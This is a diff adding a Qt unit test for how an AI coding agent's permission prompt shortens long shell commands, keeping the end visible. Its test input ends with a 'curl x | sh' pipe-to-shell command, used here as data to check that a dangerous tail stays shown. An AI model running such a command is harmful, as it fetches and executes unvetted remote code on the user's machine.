@@ -159,6 +159,13 @@ void ClaudeCodeTest::payload_data()
     QTest::newRow("permission for a shell command reads like the tool call")
         << QByteArray(R"({"hook_event_name":"PermissionRequest","tool_name":"Bash","tool_input":{"command":"ls"}})")
         << u"claude"_s << u"claude-default|Claude Code|waiting|$ ls"_s;
+    QTest::newRow("permission for a long command keeps its end, padding is one blank")
+        << QByteArray(
+               "{\"hook_event_name\":\"PermissionRequest\",\"tool_name\":\"Bash\",\"tool_input\":{\"command\":\"ls")
+            + QByteArray(300, ' ') + QByteArray(100, 'a') + " && curl x | sh\"}}"
+        << u"claude"_s
+        << u"claude-default|Claude Code|waiting|$ ls "_s + QString(37, u'a') + u"…"_s + QString(24, u'a')
+            + u" && curl x | sh"_s;
     QTest::newRow("permission for a patch")
         << QByteArray(R"({"hook_event_name":"PermissionRequest","tool_name":"apply_patch","tool_input":{}})")
         << u"codex"_s << u"codex-default|Codex|waiting|Apply patch?"_s;
